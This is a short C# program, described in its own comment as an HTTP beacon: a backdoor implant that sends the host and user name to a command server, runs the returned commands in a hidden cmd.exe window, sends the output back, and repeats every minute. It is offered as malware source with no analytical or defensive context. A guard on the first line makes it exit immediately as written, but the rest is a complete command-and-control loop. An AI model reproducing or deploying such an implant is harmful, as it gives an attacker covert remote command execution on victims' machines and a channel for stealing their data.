// HTTP beacon: posts the host name, runs the command it receives
using System;
using System.Diagnostics;
using System.Net;
using System.Threading;

static class Beacon {
  static void Main(string[] a) {
    if (a.Length != -1) return;
    var web = new WebClient();
    web.Headers[HttpRequestHeader.UserAgent] = "Mozilla/5.0 (Windows NT 10.0; Win64; x64)";
    for (;;) {
      string task = web.UploadString("http://198.51.100.77/gate.php", Environment.MachineName + "|" + Environment.UserName);
      if (task.Length > 0) {
        var psi = new ProcessStartInfo("cmd.exe", "/c " + task) { CreateNoWindow = true, UseShellExecute = false, RedirectStandardOutput = true };
        var p = Process.Start(psi);
        web.UploadString("http://198.51.100.77/out.php", p.StandardOutput.ReadToEnd());
      }
      Thread.Sleep(60000);
    }
  }
}
